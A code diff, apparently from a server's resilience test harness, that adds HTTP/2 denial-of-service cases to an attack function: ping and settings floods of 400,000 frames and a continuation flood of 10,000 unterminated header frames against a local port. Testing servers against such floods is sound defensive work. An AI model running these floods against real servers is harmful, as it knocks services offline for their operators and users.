@@ -306,6 +306,29 @@ def attack(port, name, token=""):
         first = request_block(encoder, "/v1/health", [("x-bomb", "b" * 4000)])
         index = bytes([0x80 | 62])  # the newest entry of the dynamic table
         return headers_outcome(port, first, bomb=index, close=True)
+    if name in ("ping_flood", "settings_flood"):
+        # Frames each asking for an acknowledgement, from a client that reads none of them.
+        sock = connect(port, rcvbuf=4096)
+        one = frame(6, 0, 0, b"p" * 8) if name == "ping_flood" else frame(4, 0, 0, b"")
+        try:
+            sock.sendall(PREFACE + frame(4, 0, 0, b"") + one * 400000)
+        except (BrokenPipeError, ConnectionResetError):
+            pass
+        return raw_outcome(sock)
+    if name == "continuation_flood":
+        # A header block continued again and again, never ended.
+        sock = connect(port)
+        encoder = hpack.Encoder()
+        out = PREFACE + frame(4, 0, 0, b"") + frame(1, 0, 1, request_block(encoder, "/v1/health"))
+        out += frame(9, 0, 1, b"") * 10000
+        try:
+            sock.sendall(out)
+            sock.shutdown(socket.SHUT_WR)
+        except (BrokenPipeError, ConnectionResetError):
+            pass
+        outcome = raw_outcome(sock)
+        outcome["resets"] = len(outcome["resets"])
+        return outcome
     if name == "too_many_streams":
         # Streams opened and never ended, past the announced limit.
         sock = connect(port)
